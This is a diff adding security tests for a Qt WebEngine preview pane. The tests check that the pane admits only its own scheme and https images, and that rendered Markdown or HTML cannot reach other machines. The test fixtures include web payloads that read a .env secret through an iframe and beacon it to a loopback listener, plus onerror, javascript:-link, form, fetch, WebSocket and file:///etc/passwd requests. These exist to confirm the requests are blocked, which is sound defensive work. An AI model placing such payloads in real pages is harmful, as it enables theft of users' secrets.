@@ -7,7 +7,10 @@
 #include <QFileInfo>
 #include <QImage>
 #include <QJsonArray>
+#include <QHostAddress>
 #include <QJsonDocument>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QWebEnginePage>
 #include <QWebEngineView>
@@ -81,7 +84,7 @@ protected:
         view->show();
         QObject::connect(&model, &PreviewModel::pageLoaded, [this](const QUrl &, bool ok) {
             ++loads;
-            EXPECT_TRUE(ok);
+            EXPECT_TRUE(ok || refusalsExpected);
         });
         QObject::connect(&model, &PreviewModel::pageUpdated, [this] { ++updates; });
         QObject::connect(view->page(), &QWebEnginePage::loadStarted, [this] { ++started; });
@@ -118,6 +121,8 @@ protected:
     int loads = 0;
     int started = 0;
     int updates = 0;
+    // A page's own attempt to go elsewhere ends as a failed load.
+    bool refusalsExpected = false;
 };
 
 }
@@ -406,4 +411,126 @@ TEST_F(PreviewViewTest, AStalePhpPageNeverReplacesANewerOne)
     EXPECT_EQ(bodyText(), "nuevo");
     TestSupport::settle(1500); // the PHP run ends meanwhile
     EXPECT_EQ(bodyText(), "nuevo");
+}
+
+// ---- What pages may reach
+
+TEST(PreviewScheme, TheProfileAdmitsOurSchemeAndHttpsImagesOnly)
+{
+    using Info = QWebEngineUrlRequestInfo;
+    const QString page = "/p/README.md";
+    struct Case {
+        const char *url;
+        Info::ResourceType type;
+        bool open, sealed; // admitted for a page that runs, for a sealed one
+    };
+    const Case cases[] = {
+        {"zudezar-preview://page/p/README.md?r=2", Info::ResourceTypeMainFrame, true, true},
+        {"zudezar-preview://page/p/img/a.png", Info::ResourceTypeImage, true, true},
+        {"zudezar-preview://page/p/leak.html", Info::ResourceTypeMainFrame, true, false},
+        {"zudezar-preview://page/p/.env", Info::ResourceTypeSubFrame, true, false},
+        {"zudezar-preview://page/p/.env", Info::ResourceTypeXhr, true, false},
+        {"zudezar-preview://page/p/x.js", Info::ResourceTypeScript, true, false},
+        {"https://example.org/a.png", Info::ResourceTypeImage, true, true},
+        {"https://example.org/", Info::ResourceTypeMainFrame, false, false},
+        {"https://example.org/x.js", Info::ResourceTypeScript, false, false},
+        {"https://example.org/api", Info::ResourceTypeXhr, false, false},
+        {"http://127.0.0.1:8765/a.png", Info::ResourceTypeImage, false, false},
+        {"ws://127.0.0.1:8765/", Info::ResourceTypeWebSocket, false, false},
+        {"file:///etc/passwd", Info::ResourceTypeSubFrame, false, false},
+        {"data:image/png;base64,AAAA", Info::ResourceTypeImage, true, true},
+    };
+    for (const Case &c : cases) {
+        const QUrl url(QString::fromLatin1(c.url));
+        EXPECT_EQ(PreviewSchemeHandler::admits(url, c.type, page, false), c.open) << c.url;
+        EXPECT_EQ(PreviewSchemeHandler::admits(url, c.type, page, true), c.sealed) << c.url << " (sealed)";
+    }
+}
+
+namespace {
+
+// A listener on the loopback interface that counts who calls.
+class Listener
+{
+public:
+    Listener() { EXPECT_TRUE(server.listen(QHostAddress::LocalHost)); }
+    QString address() const { return QStringLiteral("http://127.0.0.1:%1").arg(server.serverPort()); }
+    bool called()
+    {
+        while (QTcpSocket *socket = server.nextPendingConnection()) {
+            delete socket;
+            ++calls;
+        }
+        return calls > 0;
+    }
+
+    QTcpServer server;
+    int calls = 0;
+};
+
+}
+
+TEST_F(PreviewViewTest, AMarkdownDocumentIsShownNotRun)
+{
+    const QString project = dir.filePath("project");
+    ws->addProjectFolder(project);
+    write("project/.env", "SECRET=hunter2\n");
+    Listener listener;
+    const QString to = listener.address();
+    write("project/leak.html", ("<title>fuera</title><script>new Image().src = '" + to + "/leak';</script>").toUtf8());
+    QImage pixel(3, 2, QImage::Format_RGB32);
+    pixel.fill(Qt::red);
+    ASSERT_TRUE(QDir().mkpath(project + "/img"));
+    ASSERT_TRUE(pixel.save(project + "/img/dot.png"));
+    const QString dataImage = "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";
+    const QString text =
+        "# Léame\n\n![punto](img/dot.png) <img id=data src=\"" + dataImage + "\">\n\n"
+        "<iframe src=\".env\" onload=\"new Image().src='" + to + "/frame?'+encodeURIComponent(this.contentDocument.body.innerText)\"></iframe>\n\n"
+        "<img id=handler src=\"missing.png\" onerror=\"document.title='corrió'; new Image().src='" + to + "/handler'\">\n\n"
+        "<img src=\"" + to + "/plain.png\"> <link rel=stylesheet href=\"" + to + "/style.css\">\n\n"
+        "<object data=\".env\"></object> <embed src=\".env\">\n\n"
+        "<form action=\"" + to + "/form\"><button id=send>enviar</button></form>\n\n"
+        "<a id=away href=\"leak.html\">fuera</a> <a id=script href=\"javascript:document.title='corrió'\">js</a>\n\n"
+        "```js\nlet x = 1;\n```\n";
+    const QString path = write("project/README.md", text.toUtf8());
+    open(DocOrigin::local(path), "markdown", text);
+    renderNow();
+    refusalsExpected = true;
+
+    // The document shows, with marked and the page's own script at work.
+    EXPECT_EQ(js("document.querySelector('#c h1')?.textContent").toString(), "Léame");
+    EXPECT_EQ(js("document.querySelector('pre code').textContent").toString(), "let x = 1;\n");
+    EXPECT_TRUE(js("!!window.zudezarPage && !!window.marked").toBool());
+    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("document.querySelector('img[alt=punto]').naturalWidth").toInt() == 3; }, 10000));
+    EXPECT_EQ(js("document.getElementById('data').naturalWidth").toInt(), 1);
+
+    // What the text brings neither runs nor reaches anything.
+    js("document.getElementById('send').click(); document.getElementById('script').click(); "
+       "document.getElementById('away').click();"
+       "window.read = 'esperando'; fetch('.env').then((r) => r.text()).then((t) => { window.read = t; }, () => { window.read = 'rechazado'; })");
+    EXPECT_TRUE(TestSupport::waitUntil([&] { return js("window.read").toString() != "esperando"; }, 10000));
+    EXPECT_EQ(js("window.read").toString(), "rechazado");
+    TestSupport::settle(1500);
+    EXPECT_FALSE(listener.called()) << "the page reached the listener";
+    EXPECT_NE(js("document.title").toString(), "corrió");
+    EXPECT_EQ(js("document.querySelector('#c h1')?.textContent").toString(), "Léame") << "the page went elsewhere";
+    EXPECT_TRUE(view->url().path().endsWith("/project/README.md")) << view->url().toString().toStdString();
+}
+
+TEST_F(PreviewViewTest, AnHtmlPageRunsButReachesNoOtherMachine)
+{
+    const QString project = dir.filePath("project");
+    ws->addProjectFolder(project);
+    Listener listener;
+    const QString to = listener.address();
+    const QString text = "<!doctype html><body><script>document.title = 'corrió';"
+                         "new Image().src = '" + to + "/image'; fetch('" + to + "/fetch').catch(() => {});"
+                         "try { new WebSocket('" + QString(to).replace("http", "ws") + "/socket'); } catch (e) {}"
+                         "</script><iframe src='" + to + "/frame'></iframe>";
+    const QString path = write("project/page.html", text.toUtf8());
+    open(DocOrigin::local(path), "html", text);
+    renderNow();
+    EXPECT_EQ(js("document.title").toString(), "corrió") << "the page's own scripts run";
+    TestSupport::settle(1500);
+    EXPECT_FALSE(listener.called());
 }
